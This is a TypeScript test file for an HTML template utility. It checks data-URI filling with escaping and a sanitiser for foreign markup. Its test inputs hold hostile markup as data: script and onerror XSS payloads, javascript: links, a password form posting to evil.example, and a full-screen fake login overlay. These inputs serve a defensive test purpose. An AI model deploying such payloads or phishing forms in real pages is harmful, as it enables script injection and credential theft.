/*
 * Tests filling HTML templates into data URIs and cleaning foreign markup. The filling cases serve
 * a template through the mock server, request it by name, then decode the URI and compare the
 * page. The cleaning cases compare the resulting markup as text, or read its styles through the
 * DOM. A loaded template is kept for later calls, so each filling test uses a file name of its
 * own.
 */
import { HttpResponse, http } from 'msw';
import { describe, expect, it } from 'vitest';
import { sentRequests, server } from '../../test/server';
import { HtmlUtil } from './HtmlUtil';

const PREFIX = 'data:text/html;charset=utf-8,';

/**
 * A handler added later is asked first, so serving the same name again changes the answer; the
 * tests on reloading and keeping rely on this. The leading * matches any origin.
 */
function serve(name: string, body: string, status = 200) {
  server.use(
    http.get(`*/assets/htmls/${name}`, () =>
      HttpResponse.text(body, { status, headers: { 'Content-Type': 'text/html' } }),
    ),
  );
}

/**
 * The prefix is checked first because the slice cuts by length alone and would otherwise decode
 * the wrong text.
 */
const decode = (uri: string) => {
  expect(uri.startsWith(PREFIX)).toBe(true);
  return decodeURIComponent(uri.slice(PREFIX.length));
};

describe('HtmlUtil.toUriCode', () => {
  it('fills every placeholder of a key and percent-encodes the page as UTF-8', async () => {
    // One key stands twice to show that every occurrence is filled, while a placeholder without a
    // value stays as written.
    serve('fill.html', '<div>{{codeBody}}</div><p>{{codeBody}}</p><i>{{missing}}</i>');
    const uri = await HtmlUtil.toUriCode('fill.html', { codeBody: '商品 100%' });
    expect(decode(uri)).toBe('<div>商品 100%</div><p>商品 100%</p><i>{{missing}}</i>');
    // The space must become %20 and the percent sign %25; a bare percent sign would be read as the
    // start of an escape when the URI is decoded.
    expect(uri).toContain('%E5%95%86%E5%93%81%20100%25');
    expect(uri).not.toMatch(/[\s<>"]/);
    expect(sentRequests.at(-1)!.url).toBe('http://localhost:3000/assets/htmls/fill.html');
  });

  it('gives a page without placeholders back unchanged apart from the encoding', async () => {
    const page = '<!doctype html><html><body style="margin:0">é & ü</body></html>';
    serve('plain.html', page);
    expect(decode(await HtmlUtil.toUriCode('plain.html', { codeBody: 'x' }))).toBe(page);
  });

  it('replaces in one pass: a value holding another placeholder is not filled again', async () => {
    serve('once.html', '<h1>{{productTitle}}</h1><b>{{salePrice}}</b>');
    // Filling key by key would turn the title into {{salePrice}} first and then into 9.9; a single
    // pass leaves it as text.
    const uri = await HtmlUtil.toUriCode('once.html', { productTitle: '{{salePrice}}', salePrice: '9.9' });
    expect(decode(uri)).toBe('<h1>{{salePrice}}</h1><b>9.9</b>');
  });

  // Both kinds of quotes are escaped as well, since the same value also lands inside an alt
  // attribute, where a bare quote would end it.
  it('escapes text values so they cannot add markup', async () => {
    serve('escape.html', '<h1>{{productTitle}}</h1><img alt="{{productTitle}}">');
    const uri = await HtmlUtil.toUriCode('escape.html', {
      productTitle: '<script>alert(1)</script>"&\'',
    });
    expect(decode(uri)).toBe(
      '<h1>&lt;script&gt;alert(1)&lt;/script&gt;&quot;&amp;&#39;</h1>' +
        '<img alt="&lt;script&gt;alert(1)&lt;/script&gt;&quot;&amp;&#39;">',
    );
  });

  it('fills sanitised markup as markup', async () => {
    serve('markup.html', '<main>{{codeBody}}</main>');
    // The result of safeHtml is filled in without escaping, unlike the plain string in the test
    // before. The script and the onerror handler are already gone, while the paragraph and the
    // image stay as tags.
    const body = HtmlUtil.safeHtml(
      '<p>好<img src="https://cdn.example/a.png" onerror="alert(1)"></p><script>x()</script>',
    );
    const uri = await HtmlUtil.toUriCode('markup.html', { codeBody: body });
    expect(decode(uri)).toBe('<main><p>好<img src="https://cdn.example/a.png"></p></main>');
  });

  it('treats a key with signs of patterns literally', async () => {
    // Read as a regular expression, the dot in a.b would match aXb too, and both placeholders
    // would be filled.
    serve('sign.html', '{{a.b}} {{aXb}}');
    expect(decode(await HtmlUtil.toUriCode('sign.html', { 'a.b': '1' }))).toBe('1 {{aXb}}');
  });

  // A failed load must not be kept, or the second call would fail as well. The error names the
  // template, so the message tells which page is missing.
  it('fails when the template is missing, and loads it again on the next call', async () => {
    serve('late.html', 'gone', 404);
    await expect(HtmlUtil.toUriCode('late.html', {})).rejects.toThrow(/late\.html/);
    serve('late.html', 'here');
    expect(decode(await HtmlUtil.toUriCode('late.html', {}))).toBe('here');
  });

  it('fails for a value that is not a text', async () => {
    serve('kind.html', '{{score}}');
    // The cast gets a number past the compiler, so the check at run time is what is tested.
    const params = { score: 5 } as unknown as Record<string, string>;
    await expect(HtmlUtil.toUriCode('kind.html', params)).rejects.toThrow(TypeError);
  });

  it('loads a template once and keeps it', async () => {
    serve('kept.html', 'v1');
    await HtmlUtil.toUriCode('kept.html', {});
    // Asking the server again would give v2, so reading v1 proves that the second call used the
    // kept template.
    serve('kept.html', 'v2');
    expect(decode(await HtmlUtil.toUriCode('kept.html', {}))).toBe('v1');
  });
});

describe('HtmlUtil.sanitize', () => {
  // Scripts, style sheets and frames go with their content, whereas a link loses only its href and
  // keeps its tag and text.
  it.each([
    ['a script', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    [
      'an event handler',
      '<img src="https://x.example/a.png" onerror="alert(1)">',
      '<img src="https://x.example/a.png">',
    ],
    ['a style sheet', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a relative link', '<a href="/logout">x</a>', '<a>x</a>'],
    ['a frame', '<iframe src="https://x.example"></iframe><p>a</p>', '<p>a</p>'],
  ])('removes %s', (_, html, clean) => {
    expect(HtmlUtil.sanitize(html)).toBe(clean);
  });

  // Forms, buttons, labels and fieldsets lose their tags but leave their text in place. Lists,
  // text boxes and suggestions go together with what they hold, so "A", "B" and 写在这里 do not turn
  // up in the body.
  it.each([
    [
      'a form that asks for a password and posts it away',
      '<form action="https://evil.example/steal" method="post"><p>请输入密码</p>' +
        '<input type="password" name="pw"><button type="submit">登录</button></form>',
      '<p>请输入密码</p>登录',
    ],
    [
      'a list field with its options',
      '<p>选</p><select name="c"><option>A</option><optgroup><option>B</option></optgroup></select>',
      '<p>选</p>',
    ],
    ['a text box', '<textarea name="t">写在这里</textarea><p>a</p>', '<p>a</p>'],
    [
      'fields outside a form',
      '<label>姓名<input name="n"></label><fieldset><legend>组</legend>内容</fieldset>',
      '姓名组内容',
    ],
    [
      'a button that posts elsewhere',
      '<p><button formaction="https://evil.example">点击</button></p>',
      '<p>点击</p>',
    ],
    [
      'a list of suggestions and an output',
      '<datalist id="d"><option value="x"></option></datalist><output>5</output>',
      '5',
    ],
  ])('removes %s, keeping its texts', (_, html, clean) => {
    expect(HtmlUtil.sanitize(html)).toBe(clean);
  });

  /** The inline style of the sanitised body's first element. */
  function styleOf(clean: string): CSSStyleDeclaration {
    // Parsing the result lets the test compare properties instead of spelling: the DOM reports
    // #fff as rgb(255, 255, 255).
    const box = document.createElement('div');
    box.innerHTML = clean;
    return (box.firstElementChild as HTMLElement).style;
  }

  // The rows vary how a position can be written: capitals, !important, a comment inside the value.
  // One taken from a variable is dropped too, as its value cannot be told from the declaration
  // itself. The other declarations of the same style must survive.
  it.each<[string, string, Record<string, string>]>([
    [
      'a fixed overlay over the whole app',
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background-color:#fff;color:red">假冒登录</div>',
      { width: '100%', height: '100%', 'background-color': 'rgb(255, 255, 255)', color: 'red' },
    ],
    [
      'absolute, in capitals and important',
      '<p style="POSITION: Absolute !important; color: red">a</p>',
      { color: 'red' },
    ],
    ['sticky', '<p style="position:sticky;font-size:14px">a</p>', { 'font-size': '14px' }],
    ['a comment inside the value', '<p style="position:/**/fixed;color:blue">a</p>', { color: 'blue' }],
    [
      'a stacking order alone',
      '<p style="z-index:2147483647;text-align:center">a</p>',
      { 'text-align': 'center' },
    ],
    ['a position taken from a variable', '<p style="position:var(--p);color:blue">a</p>', { color: 'blue' }],
  ])("keeps %s inside the body's box and the harmless styles", (_, html, kept) => {
    const style = styleOf(HtmlUtil.sanitize(html));
    // getPropertyValue gives an empty string for a property that is not set.
    expect(style.getPropertyValue('position')).toBe('');
    expect(style.getPropertyValue('z-index')).toBe('');
    for (const [property, value] of Object.entries(kept))
      expect(style.getPropertyValue(property)).toBe(value);
  });

  // The comparison is on the exact text, so a style with nothing to remove must not be rewritten,
  // not even in its spacing.
  it('keeps styles that stay in the box as they were written, relative positions included', () => {
    for (const html of [
      '<p style="position:relative;color:red">a</p>',
      '<p style="text-align:center;font-weight:bold">a</p>',
    ])
      expect(HtmlUtil.sanitize(html)).toBe(html);
    // With its only declaration removed, the style attribute goes too instead of staying behind
    // empty.
    expect(HtmlUtil.sanitize('<p style="position:fixed">a</p>')).toBe('<p>a</p>');
  });

  // An area follows the same rules as a link: a script or relative href is dropped, a phone number
  // keeps its href but loses its target, and a web address gets _blank whatever target it came
  // with.
  it.each([
    [
      'a javascript: area',
      '<map name="m"><area href="javascript:alert(1)" alt="x"></map>',
      '<map name="m"><area alt="x"></map>',
    ],
    ['a relative area', '<area href="/logout" alt="x">', '<area alt="x">'],
    [
      'a phone area',
      '<area href="tel:4001234567" target="_top" alt="x">',
      '<area href="tel:4001234567" alt="x">',
    ],
    [
      'a web area',
      '<area href="https://news.example/1" target="_self" alt="x">',
      '<area href="https://news.example/1" alt="x" target="_blank" rel="noopener noreferrer">',
    ],
  ])('treats %s as a link', (_, html, clean) => {
    expect(HtmlUtil.sanitize(html)).toBe(clean);
  });

  it('keeps phone links and opens web links beside the app', () => {
    expect(HtmlUtil.sanitize('<a href="tel:4001234567">拨打</a>')).toBe('<a href="tel:4001234567">拨打</a>');
    // The target given is overwritten, so the page cannot replace the app in its own window;
    // noopener keeps the opened page from reaching back through window.opener.
    expect(HtmlUtil.sanitize('<a href="https://news.example/1" target="_self">看</a>')).toBe(
      '<a href="https://news.example/1" target="_blank" rel="noopener noreferrer">看</a>',
    );
  });
});
